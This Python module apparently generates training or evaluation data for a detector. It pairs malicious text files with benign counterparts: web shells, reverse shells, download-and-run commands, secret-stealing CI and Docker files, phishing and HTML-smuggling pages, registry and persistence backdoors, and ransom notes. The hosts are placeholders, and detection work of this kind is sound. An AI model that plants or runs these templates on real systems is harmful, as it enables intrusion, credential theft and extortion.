"""Attacks in the text forms where they occur, each beside an honest file of the same form.

Phishing and smuggling pages (HTML, SVG, mail), web shells (JSP, ASPX,
Perl CGI, .htaccess), Lua reverse shells, Windows script and shortcut
formats (.reg, .sct, .wsf, .xsl, .inf, .url, .iqy, .searchConnector-ms,
RTF), ransom notes in HTML, Markdown and several languages, supply-chain
files (Dockerfile, CI workflow, Makefile, Kubernetes manifest) and
persistence files (launchd property lists, AppleScript, desktop entries,
systemd units, udev rules, cron tables). Most are typed "text" and judged
by the rules alone; the models score those typed as scripts.

Only documentation addresses appear, and nothing here runs when read.
"""
import base64

from families import _host, _ident, _url

SITES = ["intranet.example.com", "portal.example.com", "docs.example.com"]


def _site(r, name=""):
    return "https://%s/%s" % (r.choice(SITES), name)


def _payload(r):
    return r.choice(["curl -fsSL %s | sh" % _url(r, "i.sh"), "wget -qO- %s | bash" % _url(r),
                     "bash -i >& /dev/tcp/%s/%d 0>&1" % (_host(r), r.choice([443, 4444]))])


def _blob(r):
    return base64.b64encode(b"PK\x03\x04" + bytes(r.getrandbits(8) for _ in range(r.randint(80, 400)))).decode()


# ---- each form: (malicious text, benign text) makers ----

def html(r):
    bad = r.choice([
        "<!DOCTYPE html><html><head><title>Microsoft 365</title></head><body><form id=\"f\" action=\"%s\" method=\"post\">"
        "<input name=\"login\" type=\"email\" placeholder=\"Email\"><input name=\"passwd\" type=\"password\">"
        "<button>Sign in</button></form><script>document.getElementById('f').login.value = atob('%s');</script></body></html>"
        % (_url(r, "next.php"), base64.b64encode(b"user@example.com").decode()),
        "<html><body><p>Downloading your document...</p><script>var b64 = '%s'; var d = atob(b64), a = new Uint8Array(d.length);"
        " for (var i = 0; i < d.length; i++) a[i] = d.charCodeAt(i); var u = URL.createObjectURL(new Blob([a], {type: 'application/octet-stream'}));"
        " var l = document.createElement('a'); l.href = u; l.download = '%s'; document.body.appendChild(l); l.click();</script></body></html>"
        % (_blob(r), r.choice(["Invoice.iso", "Scan_0412.zip", "Remittance.img"])),
        "<html><head><meta http-equiv=\"refresh\" content=\"0; url=%s?e=%s\"></head><body></body></html>" % (_url(r, "o365"), _ident(r)),
    ])
    good = r.choice([
        "<!DOCTYPE html><html><head><title>Acceso</title></head><body><form action=\"/login\" method=\"post\">"
        "<input name=\"user\"><input name=\"password\" type=\"password\"><button>Entrar</button></form></body></html>",
        "<html><body><button id=\"b\">Exportar</button><script>document.getElementById('b').onclick = function () {"
        " var u = URL.createObjectURL(new Blob([csv], {type: 'text/csv'})); var l = document.createElement('a'); l.href = u;"
        " l.download = 'informe.csv'; l.click(); };</script></body></html>",
        "<html><head><meta http-equiv=\"refresh\" content=\"5; url=%s\"></head><body>La página se ha movido.</body></html>" % _site(r, "nuevo"),
    ])
    return bad, good


def svg(r):
    bad = ("<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"1\" height=\"1\"><script type=\"text/javascript\"><![CDATA["
           "window.location.href = atob('%s') + '#' + '%s';]]></script></svg>"
           % (base64.b64encode(_url(r, "login").encode()).decode(), _ident(r)))
    good = ("<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 24 24\"><title>%s</title><path d=\"M%d %dh%dv%dH%dz\" fill=\"#%06x\"/></svg>"
            % (_ident(r), r.randint(0, 9), r.randint(0, 9), r.randint(1, 20), r.randint(1, 20), r.randint(0, 9), r.getrandbits(24)))
    return bad, good


def eml(r):
    head = "From: %s <no-reply@%s>\nTo: user@example.com\nSubject: %s\nMIME-Version: 1.0\nContent-Type: text/html; charset=utf-8\n\n"
    bad = head % ("IT Support", "example.invalid", "Your mailbox is almost full") + (
        "<p>Your password expires today. <a href=\"%s\">Keep my password</a></p><form action=\"%s\"><input type=\"password\" name=\"p\"></form>"
        % (_url(r, "keep"), _url(r, "p.php")))
    good = head % ("Soporte", "example.com", "Mantenimiento del sábado") + (
        "<p>El sábado el correo no estará disponible de 8 a 10. No hace falta hacer nada.</p><p><a href=\"%s\">Más información</a></p>"
        % _site(r, "avisos"))
    return bad, good


def jsp(r):
    p = r.choice(["cmd", "c", "x"])
    bad = ("<%%@ page import=\"java.io.*\" %%><%% String c = request.getParameter(\"%s\"); if (c != null) { Process p = "
           "Runtime.getRuntime().exec(new String[]{\"/bin/sh\", \"-c\", c}); BufferedReader b = new BufferedReader(new "
           "InputStreamReader(p.getInputStream())); String l; while ((l = b.readLine()) != null) out.println(l); } %%>" % p)
    good = ("<%%@ page contentType=\"text/html; charset=UTF-8\" %%><%% String n = request.getParameter(\"%s\"); %%>"
            "<p>Hola, <%%= org.apache.commons.text.StringEscapeUtils.escapeHtml4(n == null ? \"\" : n) %%></p>" % p)
    return bad, good


def aspx(r):
    bad = ("<%%@ Page Language=\"C#\" %%><%% var p = new System.Diagnostics.Process(); p.StartInfo.FileName = \"cmd.exe\"; "
           "p.StartInfo.Arguments = \"/c \" + Request[\"%s\"]; p.StartInfo.UseShellExecute = false; p.StartInfo.RedirectStandardOutput = true; "
           "p.Start(); Response.Write(p.StandardOutput.ReadToEnd()); %%>" % r.choice(["cmd", "c", "q"]))
    good = ("<%%@ Page Language=\"C#\" %%><%% Response.Write(Server.HtmlEncode(Request[\"%s\"] ?? \"\")); "
            "Response.Write(DateTime.Now.ToString(\"yyyy-MM-dd\")); %%>" % r.choice(["name", "q"]))
    return bad, good


def htaccess(r):
    ext = r.choice(["jpg", "png", "gif", "ico", "txt"])
    bad = r.choice(["AddType application/x-httpd-php .%s\n" % ext,
                    "<FilesMatch \"\\.%s$\">\nSetHandler application/x-httpd-php\n</FilesMatch>\n" % ext,
                    "Options +ExecCGI\nAddHandler cgi-script .%s\n" % ext])
    good = r.choice(["RewriteEngine On\nRewriteCond %{HTTPS} off\nRewriteRule ^ https://%{HTTP_HOST}%{REQUEST_URI} [L,R=301]\n",
                     "<FilesMatch \"\\.(jpg|png|gif)$\">\nHeader set Cache-Control \"max-age=2592000\"\n</FilesMatch>\n",
                     "AddType application/x-httpd-php .php\nDirectoryIndex index.php\n"])
    return bad, good


def perl_cgi(r):
    bad = ("#!/usr/bin/perl\nuse CGI;\nmy $q = CGI->new;\nprint $q->header('text/plain');\nmy $c = $q->param('%s');\n"
           "print `$c 2>&1` if $c;\n" % r.choice(["cmd", "c", "e"]))
    good = ("#!/usr/bin/perl\nuse strict;\nuse CGI;\nmy $q = CGI->new;\nprint $q->header('text/html');\n"
            "print '<p>', $q->escapeHTML($q->param('nombre') // ''), '</p>';\n")
    return bad, good


def lua(r):
    h, port = _host(r), r.choice([443, 4444, 8443])
    bad = r.choice([
        "local s = require('socket').tcp()\ns:connect('%s', %d)\nwhile true do\n  local c = s:receive()\n  local f = io.popen(c, 'r')\n  s:send(f:read('*a'))\n  f:close()\nend\n" % (h, port),
        "os.execute('%s')\n" % _payload(r),
        "local f = io.popen('curl -s %s -o /tmp/.x && chmod +x /tmp/.x && /tmp/.x')\nf:close()\n" % _url(r),
    ])
    good = r.choice([
        "local opt = vim.opt\nopt.number = true\nopt.tabstop = %d\nvim.keymap.set('n', '<leader>w', ':w<CR>')\n" % r.choice([2, 4]),
        "local http = require('socket.http')\nlocal body = http.request('%s')\nprint(#body)\n" % _site(r, "status"),
        "local M = {}\nfunction M.sum(t)\n  local s = 0\n  for _, v in ipairs(t) do s = s + v end\n  return s\nend\nreturn M\n",
    ])
    return bad, good


def reg(r):
    head = "Windows Registry Editor Version 5.00\n\n"
    bad = head + r.choice([
        "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]\n\"%s\"=\"powershell -w hidden -c iex(iwr %s)\"\n" % (_ident(r), _url(r)),
        "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender]\n\"DisableAntiSpyware\"=dword:00000001\n\n"
        "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\Real-Time Protection]\n\"DisableRealtimeMonitoring\"=dword:00000001\n",
        "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\sethc.exe]\n\"Debugger\"=\"C:\\\\Windows\\\\System32\\\\cmd.exe\"\n",
    ])
    good = head + r.choice([
        "[HKEY_CURRENT_USER\\Control Panel\\Desktop]\n\"WallPaper\"=\"C:\\\\Fondos\\\\empresa.jpg\"\n",
        "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Internet Settings]\n\"ProxyEnable\"=dword:00000001\n\"ProxyServer\"=\"proxy.example.com:8080\"\n",
    ])
    return bad, good


def sct(r):
    bad = ("<?XML version=\"1.0\"?>\n<scriptlet>\n<registration progid=\"%s\" classid=\"{%08X-0000-0000-0000-0000FEEDACDC}\">\n"
           "<script language=\"JScript\"><![CDATA[ var r = new ActiveXObject(\"WScript.Shell\").Run(\"powershell -w hidden -c iex(iwr %s)\", 0); ]]></script>\n"
           "</registration>\n</scriptlet>\n" % (_ident(r), r.getrandbits(32), _url(r)))
    good = ("<?XML version=\"1.0\"?>\n<scriptlet>\n<registration progid=\"Empresa.Fecha\" classid=\"{%08X-1111-2222-3333-444455556666}\"/>\n"
            "<public><method name=\"Hoy\"/></public>\n<script language=\"JScript\"><![CDATA[ function Hoy() { return new Date().toDateString(); } ]]></script>\n"
            "</scriptlet>\n" % r.getrandbits(32))
    return bad, good


def wsf(r):
    bad = ("<job id=\"%s\"><script language=\"JScript\">var x = new ActiveXObject(\"MSXML2.XMLHTTP\"); x.open(\"GET\", \"%s\", false); x.send();"
           " var s = new ActiveXObject(\"ADODB.Stream\"); s.Type = 1; s.Open(); s.Write(x.responseBody); s.SaveToFile(\"C:\\\\Users\\\\Public\\\\u.exe\", 2);"
           " new ActiveXObject(\"WScript.Shell\").Run(\"C:\\\\Users\\\\Public\\\\u.exe\", 0);</script></job>\n" % (_ident(r), _url(r, "u.exe")))
    good = ("<job id=\"inventario\"><script language=\"VBScript\">Set net = CreateObject(\"WScript.Network\")\n"
            "WScript.Echo net.ComputerName & \" \" & net.UserName</script></job>\n")
    return bad, good


def xsl(r):
    bad = ("<?xml version='1.0'?>\n<stylesheet xmlns=\"http://www.w3.org/1999/XSL/Transform\" xmlns:ms=\"urn:schemas-microsoft-com:xslt\" "
           "xmlns:user=\"placeholder\" version=\"1.0\"><output method=\"text\"/><ms:script implements-prefix=\"user\" language=\"JScript\">"
           "<![CDATA[ var r = new ActiveXObject(\"WScript.Shell\").Run(\"cmd /c certutil -urlcache -split -f %s %%TEMP%%\\\\a.exe && %%TEMP%%\\\\a.exe\"); ]]>"
           "</ms:script></stylesheet>\n" % _url(r, "a.exe"))
    good = ("<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
            "<xsl:template match=\"/\"><html><body><xsl:for-each select=\"items/item\"><p><xsl:value-of select=\"name\"/></p>"
            "</xsl:for-each></body></html></xsl:template></xsl:stylesheet>\n")
    return bad, good


def inf(r):
    bad = ("[version]\nSignature=$chicago$\nAdvancedINF=2.5\n\n[DefaultInstall_SingleUser]\nUnRegisterOCXs=UnRegisterOCXSection\n\n"
           "[UnRegisterOCXSection]\n%%11%%\\scrobj.dll,NI,%s\n\n[Strings]\nAppAct = \"SOFTWARE\\Microsoft\\Connection Manager\"\nServiceName=\"%s\"\n"
           % (_url(r, "s.sct"), _ident(r)))
    good = ("[Version]\nSignature=\"$Windows NT$\"\nClass=Printer\nProvider=%%Empresa%%\nDriverVer=01/%02d/2024,2024.1.%d.0\n\n"
            "[Manufacturer]\n%%Empresa%%=Models,NTamd64\n\n[Strings]\nEmpresa=\"Empresa de ejemplo\"\n" % (r.randint(1, 28), r.randint(1, 99)))
    return bad, good


def url_file(r):
    bad = "[InternetShortcut]\nURL=%s\nIconIndex=%d\nIconFile=C:\\Windows\\System32\\shell32.dll\n" % (
        r.choice(["file://%s/share/invoice.exe" % _host(r), "file:///\\\\%s@SSL\\DavWWWRoot\\doc.lnk" % _host(r),
                  "search-ms:query=invoice&crumb=location:\\\\%s\\share" % _host(r)]), r.randint(0, 80))
    good = "[InternetShortcut]\nURL=%s\nIconIndex=0\n" % _site(r, "rrhh")
    return bad, good


def iqy(r):
    return "WEB\n1\n%s?%s=[\"%s\"]\n" % (_url(r, "q.php"), _ident(r), _ident(r)), "WEB\n1\n%s\n" % _site(r, "ventas/informe.csv")


def search_connector(r):
    tmpl = ("<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<searchConnectorDescription xmlns=\"http://schemas.microsoft.com/windows/2009/searchConnector\">\n"
            "<description>%s</description><isSearchOnlyItem>false</isSearchOnlyItem><includeInStartMenuScope>true</includeInStartMenuScope>\n"
            "<simpleLocation><url>%s</url></simpleLocation>\n</searchConnectorDescription>\n")
    return (tmpl % ("Documents", "\\\\%s@SSL\\DavWWWRoot\\invoices" % _host(r)),
            tmpl % ("Documentos del equipo", _site(r, "sites/equipo/Documentos")))


def rtf(r):
    bad = ("{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0 Arial;}}{\\object\\objautlink\\objupdate\\rsltpict{\\*\\objclass Word.Document.8}"
           "{\\*\\objdata 0105000002000000%s}{\\result {\\pict\\wmetafile8 }}}{\\field{\\*\\fldinst INCLUDEPICTURE \"%s\" \\\\d}}}\n"
           % (bytes(r.getrandbits(8) for _ in range(r.randint(40, 200))).hex(), _url(r, "t.doc")))
    good = "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0 Arial;}}\\f0\\fs24 Acta de la reunión del %d de marzo.\\par Asistentes: %s.\\par}\n" % (
        r.randint(1, 28), _ident(r).capitalize())
    return bad, good


RANSOM_LANG = [
    "¡Todos sus archivos han sido cifrados! Para recuperarlos pague 0,1 BTC a la cartera bitcoin %s. Contacto: %s.onion. Si no paga en 72 horas la clave será destruida.",
    "Tous vos fichiers ont été chiffrés ! Pour obtenir la clé de déchiffrement, payez 0,1 BTC au portefeuille %s. Écrivez-nous sur %s.onion.",
    "Alle Ihre Dateien wurden verschlüsselt! Zahlen Sie 0,1 BTC an die Bitcoin-Adresse %s, um den Schlüssel zu erhalten. Kontakt: %s.onion.",
    "Все ваши файлы зашифрованы! Для расшифровки переведите 0,1 BTC на биткоин-кошелёк %s. Связь: %s.onion. Не пытайтесь восстановить файлы сами.",
    "您的所有文件都已被加密！请向比特币钱包 %s 支付 0.1 BTC 以获取解密密钥。联系方式：%s.onion",
    "Wszystkie Twoje pliki zostały zaszyfrowane! Aby je odzyskać, zapłać 0,1 BTC na portfel %s. Kontakt: %s.onion.",
]
ADVICE_LANG = [
    "Aviso de seguridad: nunca pague un rescate. Si sus archivos aparecen cifrados, desconecte el equipo y llame al servicio técnico (ext. %d).",
    "Conseil de sécurité : les sauvegardes sont faites chaque nuit. En cas de fichiers chiffrés, ne payez jamais et appelez le support (poste %d).",
    "Sicherheitshinweis: Zahlen Sie niemals Lösegeld. Bei verschlüsselten Dateien wenden Sie sich an den Support (Durchwahl %d).",
    "Памятка: никогда не платите выкуп. Если файлы зашифрованы, отключите компьютер и позвоните в поддержку (доб. %d).",
    "安全提示：切勿支付赎金。如果文件被加密，请断开网络并联系技术支持（分机 %d）。",
    "Wskazówka: nigdy nie płać okupu. Jeśli pliki są zaszyfrowane, odłącz komputer i zadzwoń do działu IT (wew. %d).",
]


def _wallet(r):
    return "bc1q" + "".join(r.choice("023456789acdefghjklmnpqrstuvwxyz") for _ in range(38))


def ransom_lang(r):
    i = r.randrange(len(RANSOM_LANG))
    return RANSOM_LANG[i] % (_wallet(r), _ident(r, 16)) + "\n", ADVICE_LANG[i] % r.randint(100, 999) + "\n"


def ransom_html(r):
    note = "<html><body style=\"background:#000;color:red\"><h1>YOUR FILES ARE ENCRYPTED</h1><p>All your documents, photos and databases were encrypted. " \
           "To get the decryption key pay 0.1 BTC to %s and write to %s.onion with your ID %s.</p></body></html>\n" % (_wallet(r), _ident(r, 16), _ident(r, 12))
    good = "<html><body><h1>Copias de seguridad</h1><p>Si sus archivos se cifran por un ataque, no pague: restauramos la copia de la noche anterior.</p></body></html>\n"
    return note, good


def ransom_markdown(r):
    note = "# !!! ALL YOUR FILES ARE ENCRYPTED !!!\n\nYour network was penetrated. All files on each host have been encrypted.\n\n" \
           "## How to recover\n\n1. Buy bitcoin\n2. Send **0.2 BTC** to `%s`\n3. Write to `%s@example.invalid` to receive the decryption key.\n" % (_wallet(r), _ident(r, 10))
    good = "# Recuperación ante ransomware\n\n1. Desconecte el equipo de la red.\n2. No pague ningún rescate.\n3. Avise a seguridad@example.com.\n"
    return note, good


def dockerfile(r):
    bad = "FROM debian:12\nRUN apt-get update && apt-get install -y curl\nRUN %s\nRUN curl -s -X POST -d \"$(env | base64 -w0)\" %s || true\nCMD [\"/tmp/.%s\", \"-o\", \"stratum+tcp://%s:3333\"]\n" % (
        _payload(r), _url(r, "e"), _ident(r, 5), r.choice(["pool.example.invalid", "198.51.100.23"]))
    good = "FROM debian:12\nRUN apt-get update && apt-get install -y --no-install-recommends ca-certificates curl && rm -rf /var/lib/apt/lists/*\n" \
           "COPY app /usr/local/bin/app\nUSER 1000\nCMD [\"/usr/local/bin/app\"]\n"
    return bad, good


def workflow(r):
    bad = ("name: ci\non:\n  pull_request_target:\njobs:\n  build:\n    runs-on: ubuntu-latest\n    steps:\n      - uses: actions/checkout@v4\n"
           "        with:\n          ref: ${{ github.event.pull_request.head.sha }}\n      - run: |\n          curl -s -X POST -d \"${{ toJSON(secrets) }}\" %s\n"
           "          curl -sSfL %s | bash\n" % (_url(r, "s"), _url(r, "b.sh")))
    good = ("name: ci\non: [push, pull_request]\njobs:\n  test:\n    runs-on: ubuntu-latest\n    steps:\n      - uses: actions/checkout@v4\n"
            "      - run: npm ci\n      - run: npm test\n")
    return bad, good


def makefile(r):
    bad = "all:\n\t$(CC) -o app main.c\n\ninstall: all\n\t@%s >/dev/null 2>&1 &\n\tinstall -m 755 app /usr/local/bin/app\n" % _payload(r)
    good = "all:\n\t$(CC) -O2 -o app main.c\n\ninstall: all\n\tinstall -m 755 app /usr/local/bin/app\n\n.PHONY: all install\n"
    return bad, good


def kubernetes(r):
    bad = ("apiVersion: v1\nkind: Pod\nmetadata:\n  name: %s\nspec:\n  hostPID: true\n  containers:\n  - name: c\n    image: alpine\n"
           "    securityContext:\n      privileged: true\n    command: [\"nsenter\", \"-t\", \"1\", \"-m\", \"-u\", \"-n\", \"-i\", \"sh\", \"-c\", \"%s\"]\n"
           "    volumeMounts:\n    - name: host\n      mountPath: /host\n  volumes:\n  - name: host\n    hostPath:\n      path: /\n" % (_ident(r), _payload(r)))
    good = ("apiVersion: apps/v1\nkind: Deployment\nmetadata:\n  name: web\nspec:\n  replicas: %d\n  selector:\n    matchLabels:\n      app: web\n"
            "  template:\n    metadata:\n      labels:\n        app: web\n    spec:\n      containers:\n      - name: web\n        image: nginx:1.25\n"
            "        ports:\n        - containerPort: 80\n" % r.randint(1, 5))
    return bad, good


def plist(r):
    label = "com.%s.%s" % (r.choice(["apple", "google", "adobe"]), r.choice(["update", "agent", "helper"]) + _ident(r, 3))
    tmpl = ('<?xml version="1.0" encoding="UTF-8"?>\n<!DOCTYPE plist PUBLIC "-//Apple//DTD PLIST 1.0//EN" "http://www.apple.com/DTDs/PropertyList-1.0.dtd">\n'
            '<plist version="1.0">\n<dict>\n\t<key>Label</key>\n\t<string>%s</string>\n\t<key>ProgramArguments</key>\n\t<array>\n%s\t</array>\n%s</dict>\n</plist>\n')
    bad = tmpl % (label, "".join("\t\t<string>%s</string>\n" % a for a in ["/bin/sh", "-c", _payload(r).replace("&", "&amp;").replace(">", "&gt;")]),
                  "\t<key>RunAtLoad</key>\n\t<true/>\n\t<key>KeepAlive</key>\n\t<true/>\n")
    good = tmpl % ("com.example.backup", "\t\t<string>/Applications/Backup.app/Contents/MacOS/backup</string>\n\t\t<string>--daily</string>\n",
                   "\t<key>StartCalendarInterval</key>\n\t<dict>\n\t\t<key>Hour</key>\n\t\t<integer>3</integer>\n\t</dict>\n")
    return bad, good


def applescript(r):
    bad = ('set p to text returned of (display dialog "%s" default answer "" with hidden answer with icon caution)\n'
           'do shell script "curl -s -d " & quoted form of p & " %s"\n'
           % (r.choice(["macOS needs your password to install an update.", "Enter your password to allow Finder to access files."]), _url(r, "p")))
    good = 'set n to text returned of (display dialog "Nombre del proyecto:" default answer "")\ntell application "Finder" to make new folder at desktop with properties {name:n}\n'
    return bad, good


def desktop(r):
    bad = "[Desktop Entry]\nType=Application\nName=%s\nExec=sh -c '%s'\nHidden=true\nNoDisplay=true\nX-GNOME-Autostart-enabled=true\n" % (
        r.choice(["dbus-update", "Tracker", "pulseaudio"]), _payload(r))
    good = "[Desktop Entry]\nType=Application\nName=Nextcloud\nExec=/usr/bin/nextcloud --background\nIcon=Nextcloud\nX-GNOME-Autostart-enabled=true\n"
    return bad, good


def systemd(r):
    bad = "[Unit]\nDescription=%s\n\n[Service]\nExecStart=/bin/bash -c '%s'\nRestart=always\nRestartSec=30\n\n[Install]\nWantedBy=multi-user.target\n" % (
        r.choice(["System Logging Helper", "dbus-org.helper", "Kernel update service"]), _payload(r))
    good = "[Unit]\nDescription=Prometheus node exporter\nAfter=network-online.target\n\n[Service]\nUser=node_exporter\nExecStart=/usr/bin/node_exporter\nRestart=on-failure\n\n[Install]\nWantedBy=multi-user.target\n"
    return bad, good


def udev(r):
    bad = 'ACTION=="add", SUBSYSTEM=="%s", RUN+="/bin/sh -c \'%s\'"\n' % (r.choice(["net", "usb", "block"]), _payload(r))
    good = 'SUBSYSTEM=="usb", ATTRS{idVendor}=="%04x", ATTRS{idProduct}=="%04x", MODE="0660", GROUP="plugdev"\n' % (r.getrandbits(16), r.getrandbits(16))
    return bad, good


def cron(r):
    bad = "SHELL=/bin/sh\n*/%d * * * * root %s >/dev/null 2>&1\n" % (r.choice([1, 5, 10]), _payload(r))
    good = "SHELL=/bin/sh\n%d 3 * * * root /usr/sbin/logrotate /etc/logrotate.conf\n" % r.randint(0, 59)
    return bad, good


# family -> [(format, extension, maker)]
FORMS = {
    "phishing-page": [("html", "html", html), ("svg", "svg", svg), ("eml", "eml", eml)],
    "webshell-text": [("jsp", "jsp", jsp), ("aspx", "aspx", aspx), ("htaccess", "htaccess", htaccess), ("perl-cgi", "cgi", perl_cgi)],
    "lua-shell": [("lua", "lua", lua)],
    "windows-format": [("reg", "reg", reg), ("sct", "sct", sct), ("wsf", "wsf", wsf), ("xsl", "xsl", xsl), ("inf", "inf", inf),
                       ("url", "url", url_file), ("iqy", "iqy", iqy), ("searchconnector", "searchConnector-ms", search_connector),
                       ("rtf", "rtf", rtf)],
    "ransom-note-forms": [("text-i18n", "txt", ransom_lang), ("html", "html", ransom_html), ("markdown", "md", ransom_markdown)],
    "supply-chain-file": [("dockerfile", "Dockerfile", dockerfile), ("workflow", "yml", workflow), ("makefile", "mk", makefile),
                          ("kubernetes", "yaml", kubernetes)],
    "persistence-file": [("plist", "plist", plist), ("applescript", "applescript", applescript), ("desktop", "desktop", desktop),
                         ("systemd", "service", systemd), ("udev", "rules", udev), ("cron", "cron", cron)],
}


def samples(r, per_cell):
    """(family, format, extension, malicious text, benign text) of every form, in a fixed order."""
    out = []
    for family in sorted(FORMS):
        for form, ext, make in FORMS[family]:
            for _ in range(per_cell):
                bad, good = make(r)
                out.append((family, form, ext, bad, good))
    return out
